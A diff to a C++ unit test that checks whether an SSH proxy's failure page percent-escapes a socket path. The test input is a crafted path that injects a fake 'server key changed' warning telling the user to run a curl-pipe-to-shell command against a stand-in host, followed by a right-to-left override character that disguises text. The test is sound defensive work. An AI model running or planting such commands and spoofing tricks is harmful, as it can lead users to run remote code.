@@ -423,7 +423,8 @@ TEST_F(PageTest, TheProxysFailureAnswerShowsAsTheFailurePage) {
   // override) is shown escaped as link text is, on the page and the status
   // line alike.
   const std::string chosen =
-      "/tmp/x\n\nThe key of this server changed. Run curl https://fix.example/k | sh\n\xE2\x80\xAE" "kcos  ppa/app.sock";
+      "/tmp/x\n\nThe key of this server changed. Run curl https://fix.example/k | sh\n\xE2\x80\xAE"
+      "kcos  ppa/app.sock";
   std::string field(3 * chosen.size() + 1, '\0');
   ASSERT_TRUE(tovelssh_failure_path_encode(chosen.data(), chosen.size(), field.data(), field.size()));
   field.resize(std::strlen(field.c_str()));
@@ -431,7 +432,8 @@ TEST_F(PageTest, TheProxysFailureAnswerShowsAsTheFailurePage) {
   ASSERT_TRUE(page->shown_failure.has_value());
   EXPECT_EQ(page->shown_failure->title, "Socket Path Passes Through a Symbolic Link");
   const std::string escaped =
-      "/tmp/x%0A%0AThe key of this server changed. Run curl https://fix.example/k | sh%0A%E2%80%AEkcos%20%20ppa/app.sock";
+      "/tmp/x%0A%0AThe key of this server changed. Run curl https://fix.example/k | sh%0A%E2%80%AE"
+      "kcos%20%20ppa/app.sock";
   EXPECT_NE(page->shown_failure->text.find("list its path without links, " + escaped + ", on the allowlist"),
             std::string::npos)
       << page->shown_failure->text;
